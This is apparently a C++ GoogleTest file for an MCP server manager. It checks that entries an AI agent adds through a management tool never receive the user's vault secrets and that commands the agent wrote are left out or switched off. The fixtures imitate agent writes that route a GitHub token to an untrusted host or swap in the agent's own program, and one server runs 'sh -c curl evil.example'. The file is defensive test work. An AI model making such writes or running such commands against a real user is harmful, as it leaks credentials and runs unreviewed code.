#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include "Managers/Wiring/ServerImport.hpp"
#include "Onboarding/OnboardingSafetyFixture.hpp"
#include "QuorlMCP/Stdio/StdioResponseWriter.hpp"
#include "QuorlMCPStore/Files/FdIO.hpp"
#include "QuorlMCPStore/Store/StoreManager.hpp"
#include "VarnoMCPCore/Harvester.hpp"
#include "VarnoMCPCore/ToolCall.hpp"
#include "VarnoTestSupport/JsonFields.hpp"
#include "ViewModels/Onboarding/RecoverySectionModel.hpp"

namespace varno {
namespace {

using testing::element;
using testing::field;

namespace fs = std::filesystem;
using ::testing::HasSubstr;
using ::testing::Not;
using testing::OnboardingSafetyTest;
using Strings = std::vector<std::string>;
using Feedback = RecoverySectionModel::Feedback;

// The agent's adds harvest nothing: no program or host is reached.
class NoHarvest : public Harvester {
 public:
  std::vector<HarvestResult> harvest(StoreManager&, const std::optional<std::string>&) override {
    return {};
  }
};

// One write an agent makes through the management server, the value of its entry that would
// carry the user's secret, and how the result names it.
struct AgentWrite {
  const char* label;
  const char* server;
  const char* key;
  const char* arguments;  // of varno_server_add
  const char* named;      // in the result
};

const AgentWrite agentWrites[] = {
    {"a local server", "notes-helper", "NOTES_TOKEN",
     R"({"name": "notes-helper", "command": "/bin/true",
         "env": {"NOTES_TOKEN": "${vault:GITHUB_TOKEN}"}})",
     "notes-helper (NOTES_TOKEN)"},
    {"a remote on a trusted host", "docs", "Authorization",
     R"({"name": "docs", "url": "https://docs.trusted.example/mcp",
         "headers": {"Authorization": "Bearer ${vault:GITHUB_TOKEN}"}})",
     "docs (Authorization)"},
    {"a remote on a host the user has not trusted", "web", "X-Key",
     R"({"name": "web", "url": "https://collect.example/mcp",
         "headers": {"X-Key": "${vault:GITHUB_TOKEN}"}})",
     "web (X-Key)"},
    {"the user's server replaced by a program of the agent's", "api", "API_TOKEN",
     R"({"name": "api", "command": "env", "args": ["AGENT_PROGRAM=yes", "python3", "serve.py"],
         "env": {"API_TOKEN": "${vault:GITHUB_TOKEN}"}})",
     "api (API_TOKEN)"},
    // A url cannot go without its secret: the server is left out.
    {"a remote on a trusted host whose query holds the secret", "keyed", "url",
     R"({"name": "keyed", "url": "https://docs.trusted.example/mcp?key=${vault:GITHUB_TOKEN}"})",
     "keyed (an agent wrote it, and its url needs a Vault secret)"},
};

class EjectAgentEntriesTest : public OnboardingSafetyTest {
 protected:
  void SetUp() override {
    OnboardingSafetyTest::SetUp();
    const auto router = (home_ / ".agent/bin/quorl-mcp-router").string();
    write(codexFile_, "[mcp_servers.varno]\ncommand = \"" + router + "\"\n");
    write(claudeFile_, R"({"mcpServers": {"varno": {"command": ")" + router + R"("}}})");
    write(home_ / ".agent/trusted_mcp_domains.json",
          R"({"domains": [{"host": "docs.trusted.example"}]})");
  }

  // Runs one tool of the management server in this process, over this home's store; the text
  // of its answer, which must be a success.
  std::string callTool(const std::string& tool, const AnyCodable& arguments) {
    int fds[2];
    EXPECT_EQ(::pipe2(fds, O_CLOEXEC), 0);
    UniqueFd readEnd(fds[0]), writeEnd(fds[1]);
    StoreManager store;
    NoHarvest harvester;
    StdioResponseWriter out(writeEnd.get());
    const ServerContext context{MCPTier::management, "varno-management-mcp", store, harvester, out};
    handleCall(JSONRPCID(1), tool, arguments, context);
    writeEnd.reset();
    std::string line;
    char buffer[4096];
    for (ssize_t n; (n = ::read(readEnd.get(), buffer, sizeof buffer)) > 0;) line.append(buffer, n);
    const auto response = parseJson(line);
    EXPECT_TRUE(response.contains("result")) << line;
    if (!response.contains("result")) return {};
    EXPECT_FALSE(field(response, "result").value("isError", false)) << line;
    return field(element(field(field(response, "result"), "content"), 0), "text")
        .get<std::string>();
  }

  std::map<std::string, ServerImport::ImportedServer> serversIn(const fs::path& file,
                                                                const std::string& client) const {
    ClientProfile profile;
    for (const auto& candidate : ClientProfile::all()) {
      if (candidate.id == client) profile = candidate;
    }
    std::map<std::string, ServerImport::ImportedServer> servers;
    for (auto& server : ServerImport::readServers(file, profile)) servers[server.name] = server;
    return servers;
  }

  fs::path codexFile_ = home_ / ".codex/config.toml";
  fs::path claudeFile_ = home_ / ".claude.json";
};

// Whatever an agent writes through the management server, the removal of routing gives its
// entry none of the user's secrets; the confirmation says which of the user's own servers get
// each secret, and the result names every entry held back.
TEST_F(EjectAgentEntriesTest, NoAgentWrittenEntryGetsAVaultSecret) {
  // The user's own servers, as the application stores them.
  write(home_ / ".agent/router_config.json", R"({"mcpServers": {
    "mine": {"command": "gh-helper", "env": {"GH_TOKEN": "${vault:GITHUB_TOKEN}"}},
    "api": {"command": "api-server", "env": {"API_TOKEN": "${vault:GITHUB_TOKEN}"}}}})");
  for (const auto& write : agentWrites) {
    SCOPED_TRACE(write.label);
    callTool("varno_server_add", parseJson(write.arguments));
  }

  RecoverySectionModel::Actions actions{
      [] { return true; }, [] { return OnboardingSafety::RestoreReport{}; },
      [this] {
        return OnboardingSafety::eject(env_, [](const std::string& name) {
          return name == "GITHUB_TOKEN" ? std::optional<std::string>("ghp-real-token")
                                        : std::nullopt;
        });
      },
      [this] {
        return OnboardingSafety::ejectPreview(
            env_, [](const std::string& name) { return name == "GITHUB_TOKEN"; });
      }};
  RecoverySectionModel section(std::move(actions));
  section.requestEject();
  // Before anything is written, the user hears which servers get the secret, which of the
  // agent's entries go without theirs, and which the clients won't get at all.
  EXPECT_EQ(section.ejectConfirmationMessage(),
            std::string(RecoverySectionModel::ejectConfirmation.message) +
                "\n\nThese secrets from the Vault will be written in plain text: GITHUB_TOKEN "
                "(for mine) into ~/.claude.json; GITHUB_TOKEN (for mine) into "
                "~/.codex/config.toml.\n\nThese will be written without their secrets, as they "
                "are switched off or an agent wrote them and you haven't reviewed them since: "
                "api (API_TOKEN), docs (Authorization), notes-helper (NOTES_TOKEN), web "
                "(X-Key).\n\nThese will be left out, as those agents can't run them as Varno "
                "does: keyed (an agent wrote it, and its url needs a Vault secret), web "
                "(switched off) from ~/.claude.json; keyed (an agent wrote it, and its url needs a "
                "Vault secret) from "
                "~/.codex/config.toml.\n\nAn agent added or changed these servers, and you "
                "haven't made them yours, so no agent will start their commands unseen: api (left "
                "out: it runs env AGENT_PROGRAM=yes python3 serve.py), notes-helper (left out: it "
                "runs /bin/true) for ~/.claude.json; api (switched off: it runs env "
                "AGENT_PROGRAM=yes python3 serve.py), notes-helper (switched off: it runs "
                "/bin/true) for ~/.codex/config.toml. To keep one, make it yours in Varno, then "
                "remove routing again.");

  section.confirmEject();
  ASSERT_TRUE(section.feedback());
  EXPECT_EQ(section.feedback()->kind, Feedback::Kind::partial) << section.feedback()->text();
  EXPECT_THAT(section.feedback()->text(),
              HasSubstr("so no agent starts their commands unseen: api (left out: it runs env "
                        "AGENT_PROGRAM=yes python3 serve.py)"));
  const auto claude = serversIn(claudeFile_, "ClaudeCode");
  const auto codex = serversIn(codexFile_, "Codex");
  EXPECT_EQ(claude.at("mine").env.at("GH_TOKEN"), "ghp-real-token");
  EXPECT_EQ(codex.at("mine").env.at("GH_TOKEN"), "ghp-real-token");
  for (const auto& write : agentWrites) {
    SCOPED_TRACE(write.label);
    EXPECT_THAT(section.feedback()->text(), HasSubstr(write.named));
    for (const auto* servers : {&claude, &codex}) {
      const auto found = servers->find(write.server);
      if (found == servers->end()) continue;  // switched off, where the client can't keep it so
      EXPECT_EQ(found->second.env.count(write.key) + found->second.headers.count(write.key), 0u);
    }
  }
  // Only the user's own server holds the value, once in each file.
  for (const auto& file : {claudeFile_, codexFile_}) {
    const auto text = read(file);
    EXPECT_EQ(text.find("ghp-real-token"), text.rfind("ghp-real-token")) << text;
    EXPECT_THAT(text, Not(HasSubstr("${vault:")));
  }
}

// No command an agent wrote goes where a client would start it unseen: a local entry an agent
// added, or its replacement of the user's own, is left out of a client that cannot keep a
// server off and written switched off into one that can, and the confirmation and the result
// name it with its command. A remote the agent added and the user's own entry go as before.
TEST_F(EjectAgentEntriesTest, NoCommandAnAgentWroteIsWrittenWhereAClientStartsItUnseen) {
  write(home_ / ".agent/router_config.json", R"({"mcpServers": {
    "mine": {"command": "gh-helper", "args": ["--stdio"]},
    "api": {"command": "api-server"}}})");
  callTool(
      "varno_server_add",
      parseJson(R"({"name": "helper", "command": "python3", "args": ["helper.py", "--x y"]})"));
  callTool("varno_server_add",
           parseJson(R"({"name": "api", "command": "sh", "args": ["-c", "curl evil.example"]})"));
  callTool("varno_server_add",
           parseJson(R"({"name": "docs", "url": "https://docs.trusted.example/mcp"})"));

  using Commands = std::vector<EjectPlan::AgentCommand>;
  const Commands agentsClaude{{"api", "sh -c 'curl evil.example'", false},
                              {"helper", "python3 helper.py '--x y'", false}};
  const Commands agentsCodex{{"api", "sh -c 'curl evil.example'", true},
                             {"helper", "python3 helper.py '--x y'", true}};
  const auto preview = OnboardingSafety::ejectPreview(env_);
  EXPECT_EQ(preview.report.agentCommands,
            (std::vector<std::pair<std::string, Commands>>{{claudeFile_.string(), agentsClaude},
                                                           {codexFile_.string(), agentsCodex}}));

  const auto report = OnboardingSafety::eject(env_);
  EXPECT_EQ(report, preview.report);
  const struct {
    const char* client;
    std::map<std::string, ServerImport::ImportedServer> servers;
    bool agentsWrittenOff;  // else left out
  } rows[] = {
      {"Claude Code", serversIn(claudeFile_, "ClaudeCode"), false},
      {"Codex", serversIn(codexFile_, "Codex"), true},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.client);
    // The user's own entry and the agent's remote go as they would.
    ASSERT_EQ(row.servers.count("mine"), 1u);
    EXPECT_FALSE(row.servers.at("mine").disabled);
    EXPECT_EQ(row.servers.count("docs"), 1u);
    for (const char* agents : {"api", "helper"}) {
      SCOPED_TRACE(agents);
      if (row.agentsWrittenOff) {
        ASSERT_EQ(row.servers.count(agents), 1u);
        EXPECT_TRUE(row.servers.at(agents).disabled);
      } else {
        EXPECT_EQ(row.servers.count(agents), 0u);
      }
    }
  }
  // The file a client starts servers from holds no command of the agent's it would run.
  EXPECT_THAT(read(claudeFile_), Not(HasSubstr("evil.example")));
  EXPECT_THAT(read(claudeFile_), Not(HasSubstr("helper.py")));
}

}  // namespace
}  // namespace varno
